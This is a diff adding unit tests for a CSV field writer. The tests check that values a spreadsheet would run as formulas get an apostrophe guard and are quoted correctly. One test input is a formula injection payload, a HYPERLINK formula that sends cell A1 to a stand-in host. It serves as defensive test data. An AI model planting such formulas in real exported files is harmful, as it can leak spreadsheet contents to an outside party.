@@ -20,8 +20,36 @@ TEST(CsvField, QuotesOnlyWhatWouldBreakARow) {
       {"line\nbreak", "\"line\nbreak\""},
       // A carriage return alone splits the row in spreadsheets as a line feed does.
       {"carriage\rreturn", "\"carriage\rreturn\""},
-      {"\r", "\"\r\""},
+      {"\r", "\"'\r\""},  // a leading CR also gets the formula guard
       {"\"", "\"\"\"\""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.key);
+    EXPECT_EQ(csv_field(c.key), c.written);
+  }
+}
+
+TEST(CsvField, TextThatASpreadsheetWouldRunGetsAnApostrophe) {
+  struct Case {
+    std::string key;
+    std::string written;
+  };
+  const Case cases[] = {
+      {"=1+1", "'=1+1"},
+      {"+49 30 1234", "'+49 30 1234"},
+      {"-rf", "'-rf"},
+      {"-5", "'-5"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tindented", "'\tindented"},
+      // Guarded first, then quoted: the apostrophe sits inside the quotes.
+      {"=HYPERLINK(\"http://example.invalid/?q=\"&A1,\"open\")",
+       "\"'=HYPERLINK(\"\"http://example.invalid/?q=\"\"&A1,\"\"open\"\")\""},
+      {"\rx", "\"'\rx\""},
+      // Only the first character counts.
+      {"a=b", "a=b"},
+      {" =1", " =1"},
+      {"e-mail", "e-mail"},
+      {"'quoted", "'quoted"},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.key);
